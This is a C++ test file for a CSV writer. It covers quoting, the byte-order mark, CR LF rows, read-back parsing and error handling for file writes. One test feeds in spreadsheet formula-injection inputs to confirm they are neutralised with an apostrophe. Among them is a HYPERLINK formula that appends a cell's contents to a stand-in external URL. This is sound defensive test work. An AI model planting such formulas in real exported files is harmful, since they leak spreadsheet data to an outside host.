/*
 * Tests the CSV writer: csvField quotes a field only when it holds a comma, a quote or a line
 * break, and puts an apostrophe before a text a spreadsheet would run as a formula; csvDocument
 * joins rows behind a three-byte mark with CR LF after each; writeCsvFile writes that document to
 * a path. A small reader checks that documents read back as the rows given, and the file tests
 * check that a failing write names the path and leaves no file.
 */
#include "books/csv.h"

#include "foundation/codepage.h"
#include "tests/support/test_support.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>

namespace {

struct FieldCase {
    const char *name;
    const char *text;
    const char *written;
};

TEST(CsvField, QuotesOnlyWhatNeedsQuotes)
{
    // Blanks and semicolons stay bare, so only commas, quotes, CR and LF force quoting; a quote
    // inside is doubled, which turns a lone quote into four.
    const FieldCase cases[] = {
        {"plain", "A01", "A01"},
        {"empty", "", ""},
        {"Chinese", "包间1", "包间1"},
        {"blanks stay bare", " 5 时 22 分 ", " 5 时 22 分 "},
        {"comma", "1,5", "\"1,5\""},
        {"quote doubled", "say \"hi\"", "\"say \"\"hi\"\"\""},
        {"lone quote", "\"", "\"\"\"\""},
        {"line feed", "a\nb", "\"a\nb\""},
        {"carriage return", "a\rb", "\"a\rb\""},
        {"semicolon stays bare", "a;b", "a;b"},
    };
    for (const FieldCase &c : cases)
        EXPECT_EQ(csvField(QString::fromUtf8(c.text)), QByteArray(c.written)) << c.name;
}

TEST(CsvField, ATextASpreadsheetWouldRunGetsAQuoteMarkAndNumbersStayNumbers)
{
    // The apostrophe goes in before quoting, so it lands inside the quotes when the text also
    // needs them, as with the leading CR. A leading minus is left alone only when the rest reads
    // as a number with a digit before any point: -91.67 stays, while -.5 and -5 元 get the mark.
    const FieldCase cases[] = {
        {"equals", "=1+2", "'=1+2"},
        {"plus, quoted for its quotes and comma",
         "+HYPERLINK(\"http://x.example/?\"&B2,\"A01\")",
         "\"'+HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"A01\"\")\""},
        {"minus before a formula", "-5+3", "'-5+3"},
        {"minus alone", "-", "'-"},
        {"at", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"tab", "\t=1", "'\t=1"},
        {"carriage return, quoted", "\r=1", "\"'\r=1\""},
        {"sign inside", "A01=+-@", "A01=+-@"},
        {"full-width minus", "－5", "－5"},
        {"whole number", "170", "170"},
        {"negative number", "-4294967196", "-4294967196"},
        {"decimal", "0.25", "0.25"},
        {"negative decimal", "-91.67", "-91.67"},
        {"minus and a point only", "-.5", "'-.5"},
        {"number then text", "-5 元", "'-5 元"},
    };
    for (const FieldCase &c : cases)
        EXPECT_EQ(csvField(QString::fromUtf8(c.text)), QByteArray(c.written)) << c.name;
}

TEST(CsvDocument, StartsWithTheMarkAndEndsEveryRowWithCrLf)
{
    // An empty row list still gives the mark; an empty row gives a bare CR LF, and a null field
    // gives nothing after its comma.
    EXPECT_EQ(csvDocument({}), "\xef\xbb\xbf");
    const QByteArray document = csvDocument({{QStringLiteral("日期"), QStringLiteral("营业额")},
                                             {QStringLiteral("2025/07/04"), QStringLiteral("170")},
                                             {},
                                             {QStringLiteral("x,y"), QString()}});
    EXPECT_EQ(document, QByteArray("\xef\xbb\xbf") + "日期,营业额\r\n2025/07/04,170\r\n\r\n\"x,y\",\r\n");
}

// A reader by the RFC's grammar, to check that what is written reads back.
QList<QStringList> readCsv(const QByteArray &document)
{
    EXPECT_TRUE(document.startsWith("\xef\xbb\xbf"));
    const QString text = QString::fromUtf8(document.mid(3));
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    // Outside quotes a lone CR or LF is field text and only CR LF ends a row; a quote anywhere
    // opens quoting, which is enough for what csvDocument writes.
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            if (c == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"') {
                field += u'"';
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            row.append(field);
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text.at(i + 1) == u'\n') {
            row.append(field);
            rows.append(row);
            row.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    // csvDocument ends every row with CR LF, so anything left here is a row without its line end.
    EXPECT_TRUE(row.isEmpty() && field.isEmpty()) << "the last row has no line end";
    return rows;
}

TEST(CsvDocument, ReadsBackAsTheRowsWritten)
{
    // One field holds a quote and a comma, one a CR LF, one only LF and one a lone comma, so these
    // rows read back only if each is quoted and escaped.
    const QList<QStringList> rows{
        {QStringLiteral("名称"), QStringLiteral("总费用")},
        {QStringLiteral("包间\"A\",二楼"), QStringLiteral("￥100 元")},
        {QStringLiteral("多\r\n行"), QStringLiteral("\n")},
        {QStringLiteral(""), QStringLiteral(",")},
    };
    EXPECT_EQ(readCsv(csvDocument(rows)), rows);
}

TEST(WriteCsvFile, WritesTheWholeDocument)
{
    ScratchFile file(gbk("202507-记录.csv").constData());
    const QList<QStringList> rows{{QStringLiteral("名称")}, {QStringLiteral("A01")}};
    // The scratch path is held as GBK bytes, so it is converted to a QString for writeCsvFile.
    ASSERT_TRUE(writeCsvFile(gbkToUnicode(file.path()), rows).ok());
    EXPECT_EQ(file.content(), csvDocument(rows));
}

TEST(WriteCsvFile, AFailureNamesTheFileAndLeavesNothingBehind)
{
    ScratchFile file;
    const QString missingFolder = gbkToUnicode(file.folder()) + QStringLiteral("/不存在/表.csv");
    const Result written = writeCsvFile(missingFolder, {{QStringLiteral("x")}});
    EXPECT_FALSE(written.ok());
    EXPECT_TRUE(written.message().contains(missingFolder)) << written.message().toStdString();

    // A path GBK cannot name is refused before anything is written.
    const QString foreign = gbkToUnicode(file.folder()) + QStringLiteral("/표.csv");
    const Result refused = writeCsvFile(foreign, {{QStringLiteral("x")}});
    EXPECT_FALSE(refused.ok());
    EXPECT_TRUE(refused.message().contains(foreign));
    // Neither the missing folder nor the refused file may leave any entry in the scratch folder.
    EXPECT_EQ(QDir(gbkToUnicode(file.folder())).entryList(QDir::NoDotAndDotDot | QDir::AllEntries),
              QStringList());
}

} // namespace
